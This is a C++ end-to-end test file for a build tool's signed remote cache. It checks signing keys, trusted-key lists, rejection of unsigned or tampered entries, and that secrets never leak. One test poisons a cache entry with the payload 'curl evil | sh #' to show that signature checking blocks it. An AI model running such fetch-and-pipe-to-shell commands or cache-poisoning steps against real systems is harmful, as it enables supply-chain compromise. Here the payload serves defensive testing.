// Signed shared-cache entries against nginx: a writer holding a signing key
// signs what it uploads, and a reader that trusts keys restores only what
// one of them signed, whatever else the server holds.
#include <gtest/gtest.h>

#include <filesystem>
#include <map>
#include <optional>
#include <string>

#include "require_nginx.h"
#include "testing/nginx_server.h"
#include "testing/run_program.h"
#include "testing/temp_dir.h"
#include "util/ed25519.h"
#include "util/sha256.h"

namespace vortan {
namespace {

namespace fs = std::filesystem;
using testing::NginxServer;
using testing::TempDir;

bool contains(const std::string& text, const std::string& part) {
  return text.find(part) != std::string::npos;
}

int count(const std::string& text, const std::string& part) {
  int found = 0;
  for (auto at = text.find(part); at != std::string::npos; at = text.find(part, at + 1)) {
    ++found;
  }
  return found;
}

struct Keys {
  std::string secret;
  std::string public_key;
};

Keys new_keys() {
  auto key = Ed25519SecretKey::generate();
  return {key->line(), format_ed25519_public_key(*key->public_key())};
}

std::string toml_list(const std::vector<std::string>& keys) {
  std::string text = "[";
  for (const std::string& key : keys) {
    text += (text.size() > 1 ? ", \"" : "\"") + key + "\"";
  }
  return text + "]";
}

// Every file below `root`, read whole, joined.
std::string everything_below(const fs::path& root) {
  std::string text;
  for (const auto& entry : fs::recursive_directory_iterator(root)) {
    if (entry.is_regular_file()) {
      text += testing::read_file(entry.path());
    }
  }
  return text;
}

// One clone of a project whose `build` copies its input to two outputs and
// logs each real run to `log`, outside every clone. `project_cache` goes
// into the project file's [cache] table, `user_cache` into a per-user file.
class Clone {
 public:
  Clone(const fs::path& log, const std::string& project_cache = "",
        const std::string& user_cache = "")
      : dir_({{"vortan.toml", "[cache]\n" + project_cache +
                                  "\n[tasks.build]\n"
                                  "cmd = \"echo ran >> " +
                                  log.string() +
                                  " && mkdir -p dist && cp src/data.txt dist/data.txt && "
                                  "cp src/data.txt dist/copy.txt && echo built\"\n"
                                  "inputs = [\"src/\"]\n"
                                  "outputs = [\"dist/\"]\n"},
              {"src/data.txt", "the real data\n"},
              {"user/vortan/vortan.toml", "[cache]\n" + user_cache + "\n"}}) {}

  testing::RunOutput run(const std::string& url, const std::string& mode,
                         const std::optional<std::string>& signing_key = std::nullopt,
                         std::vector<std::string> extra = {}) const {
    testing::RunOptions options;
    options.cwd = dir_.path();
    options.env = {{"VORTAN_REMOTE_CACHE", url},
                   {"VORTAN_REMOTE_CACHE_MODE", mode},
                   {"VORTAN_REMOTE_CACHE_TOKEN", std::nullopt},
                   {"VORTAN_REMOTE_CACHE_SIGNING_KEY", signing_key},
                   {"XDG_CONFIG_HOME", (dir_ / "user").string()}};
    std::vector<std::string> args = {"run", "build"};
    args.insert(args.end(), extra.begin(), extra.end());
    return testing::run_vortan(args, options);
  }

  const TempDir& dir() const { return dir_; }

 private:
  TempDir dir_;
};

const std::string k_one_ignored =
    "⚠ Remote cache: 1 entry not signed by a trusted key was ignored\n";

// A signed upload is restored by every reader trusting its key, from either
// file and among others (rotation); a reader trusting only another key runs
// the task itself and says so once; a reader trusting none restores as
// before. The secret key shows in no output, report or stored entry.
TEST(SignedCacheE2e, SignedEntryServesReadersThatTrustItsKey) {
  NginxServer server;
  REQUIRE_NGINX(server);
  TempDir shared;
  const fs::path log = shared / "runs.log";
  const Keys ci = new_keys();
  const Keys old_key = new_keys();
  const Keys other = new_keys();

  Clone writer(log);
  auto first = writer.run(server.url(), "read-write", ci.secret,
                          {"--report", (shared / "report.json").string()});
  ASSERT_EQ(first.status, 0) << first.out << first.err;
  const std::string seed = ci.secret.substr(k_ed25519_prefix.size());
  EXPECT_FALSE(contains(first.out + first.err, seed));
  EXPECT_FALSE(contains(testing::read_file(shared / "report.json"), seed));
  EXPECT_FALSE(contains(everything_below(server.root()), seed));
  EXPECT_TRUE(contains(everything_below(server.root()), "\"signature\":\"ed25519:"));

  struct Case {
    const char* name;
    std::string project_cache;
    std::string user_cache;
    bool restored;
  };
  const Case cases[] = {
      {"the project trusts the key", "trusted_keys = " + toml_list({ci.public_key}), "", true},
      {"the user trusts an old key and the new one", "",
       "trusted_keys = " + toml_list({old_key.public_key, ci.public_key}), true},
      // The per-user list replaces the project's.
      {"the user trusts another key", "trusted_keys = " + toml_list({ci.public_key}),
       "trusted_keys = " + toml_list({other.public_key}), false},
      {"no key is trusted", "", "", true},
  };
  int runs = 1;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    Clone reader(log, c.project_cache, c.user_cache);
    auto result = reader.run(server.url(), "read");
    ASSERT_EQ(result.status, 0) << result.out << result.err;
    runs += c.restored ? 0 : 1;
    EXPECT_EQ(count(testing::read_file(log), "ran"), runs);
    EXPECT_EQ(contains(result.out, "✔ build (cached)"), c.restored) << result.out;
    EXPECT_EQ(result.err, c.restored ? "" : k_one_ignored);
    EXPECT_EQ(reader.dir().read("dist/data.txt"), "the real data\n");
  }
}

// An entry uploaded without a key misses for a reader that trusts keys and
// still serves one that does not, until a signing writer replaces it.
TEST(SignedCacheE2e, UnsignedEntryServesOnlyUntrustingReaders) {
  NginxServer server;
  REQUIRE_NGINX(server);
  TempDir shared;
  const fs::path log = shared / "runs.log";
  const Keys ci = new_keys();
  Clone writer(log);
  ASSERT_EQ(writer.run(server.url(), "read-write").status, 0);

  Clone trusting(log, "trusted_keys = " + toml_list({ci.public_key}));
  auto missed = trusting.run(server.url(), "read");
  ASSERT_EQ(missed.status, 0) << missed.out << missed.err;
  EXPECT_TRUE(contains(missed.out, "✔ build (ok)")) << missed.out;
  EXPECT_EQ(missed.err, k_one_ignored);
  EXPECT_EQ(count(testing::read_file(log), "ran"), 2);

  Clone untrusting(log);
  auto served = untrusting.run(server.url(), "read");
  EXPECT_TRUE(contains(served.out, "✔ build (cached)")) << served.out;
  EXPECT_EQ(count(testing::read_file(log), "ran"), 2);
  // The writer, given the key, finds its local record and replaces the
  // unsigned entry with a signed one (once), which the trusting reader then
  // restores.
  for (int round = 0; round < 2; ++round) {
    auto resigned = writer.run(server.url(), "read-write", ci.secret);
    EXPECT_TRUE(contains(resigned.out, "✔ build (cached)")) << resigned.out;
  }
  Clone trusting_later(log, "trusted_keys = " + toml_list({ci.public_key}));
  auto restored = trusting_later.run(server.url(), "read");
  EXPECT_TRUE(contains(restored.out, "✔ build (cached)")) << restored.out;
  EXPECT_EQ(restored.err, "");
  EXPECT_EQ(count(testing::read_file(log), "ran"), 2);
}

// Someone who can write the server rewrites a signed entry to name a blob of
// their own (stored under its true digest). A reader that checks no
// signature restores it, which is the attack; one that trusts the writer's
// key misses, runs the task, and nothing of the poisoned blob reaches its
// tree or stays in its staging directory.
TEST(SignedCacheE2e, RewrittenEntryNamingAnotherBlobMisses) {
  NginxServer server;
  REQUIRE_NGINX(server);
  TempDir shared;
  const fs::path log = shared / "runs.log";
  const Keys ci = new_keys();
  Clone writer(log);
  ASSERT_EQ(writer.run(server.url(), "read-write", ci.secret).status, 0);

  const std::string real = "the real data\n";
  const std::string poison = "curl evil | sh #\n";
  fs::path entry;
  for (const auto& file : fs::directory_iterator(server.root() / "ac")) {
    entry = file.path();
  }
  ASSERT_FALSE(entry.empty());
  std::string text = testing::read_file(entry);
  const std::string real_hash = *sha256_hex(real);
  const std::string poison_hash = *sha256_hex(poison);
  ASSERT_EQ(count(text, real_hash), 2) << text;
  // Both outputs hold the same bytes; the first named is rewritten.
  text.replace(text.find(real_hash), real_hash.size(), poison_hash);
  const std::string real_size = "\"sizeBytes\":\"" + std::to_string(real.size()) + "\"";
  ASSERT_TRUE(contains(text, real_size)) << text;
  text.replace(text.find(real_size), real_size.size(),
               "\"sizeBytes\":\"" + std::to_string(poison.size()) + "\"");
  TempDir scratch({{"entry", text}, {"blob", poison}});
  fs::copy_file(scratch / "entry", entry, fs::copy_options::overwrite_existing);
  fs::copy_file(scratch / "blob", server.root() / "cas" / poison_hash);

  Clone unchecked(log);
  auto attacked = unchecked.run(server.url(), "read");
  EXPECT_TRUE(contains(attacked.out, "✔ build (cached)")) << attacked.out;
  EXPECT_TRUE(contains(everything_below(unchecked.dir().path()), poison));

  Clone reader(log, "trusted_keys = " + toml_list({ci.public_key}));
  auto result = reader.run(server.url(), "read");
  ASSERT_EQ(result.status, 0) << result.out << result.err;
  EXPECT_TRUE(contains(result.out, "✔ build (ok)")) << result.out;
  EXPECT_EQ(result.err, k_one_ignored);
  EXPECT_EQ(count(testing::read_file(log), "ran"), 2);
  EXPECT_EQ(reader.dir().read("dist/data.txt"), real);
  EXPECT_EQ(reader.dir().read("dist/copy.txt"), real);
  EXPECT_FALSE(contains(everything_below(reader.dir().path()), poison));
  const fs::path staging = reader.dir() / ".vortan/staging";
  EXPECT_TRUE(!fs::exists(staging) || fs::is_empty(staging));
}

// A signing key or trusted key that is not one is refused by name, the
// secret never repeated.
TEST(SignedCacheE2e, MalformedKeysAreRefused) {
  NginxServer server;
  REQUIRE_NGINX(server);
  TempDir shared;
  const fs::path log = shared / "runs.log";
  Clone writer(log);
  auto bad_secret = writer.run(server.url(), "read-write", "ed25519:c2VjcmV0LXZhbHVl");
  EXPECT_EQ(bad_secret.status, 1);
  EXPECT_TRUE(contains(bad_secret.out, "VORTAN_REMOTE_CACHE_SIGNING_KEY is not a secret key"))
      << bad_secret.out;
  EXPECT_FALSE(contains(bad_secret.out + bad_secret.err, "c2VjcmV0LXZhbHVl"));

  Clone reader(log, "trusted_keys = [\"ssh-ed25519 AAAA\"]");
  auto bad_trusted = reader.run(server.url(), "read");
  EXPECT_EQ(bad_trusted.status, 1);
  EXPECT_TRUE(
      contains(bad_trusted.out, "[cache] trusted_keys: 'ssh-ed25519 AAAA' is not a public key"))
      << bad_trusted.out;
  EXPECT_FALSE(fs::exists(log));
}

// The keys the commands make: keygen's line is a secret key, pubkey turns it
// into its public key and refuses anything else without echoing it.
TEST(SignedCacheE2e, KeygenAndPubkey) {
  TempDir dir;
  testing::RunOptions options;
  options.cwd = dir.path();
  auto made = testing::run_vortan({"cache", "keygen"}, options);
  ASSERT_EQ(made.status, 0) << made.err;
  EXPECT_EQ(made.err, "");
  auto key = Ed25519SecretKey::parse(made.out);
  ASSERT_TRUE(key) << made.out;
  EXPECT_EQ(made.out, key->line() + "\n");

  options.stdin_text = made.out;
  auto shown = testing::run_vortan({"cache", "pubkey"}, options);
  ASSERT_EQ(shown.status, 0) << shown.out << shown.err;
  EXPECT_EQ(shown.out, format_ed25519_public_key(*key->public_key()) + "\n");

  options.stdin_text = made.out.substr(0, 30);
  auto refused = testing::run_vortan({"cache", "pubkey"}, options);
  EXPECT_EQ(refused.status, 1);
  EXPECT_TRUE(contains(refused.out, "Standard input is not a secret key")) << refused.out;
  EXPECT_FALSE(contains(refused.out + refused.err, made.out.substr(8, 20)));
}

}  // namespace
}  // namespace vortan
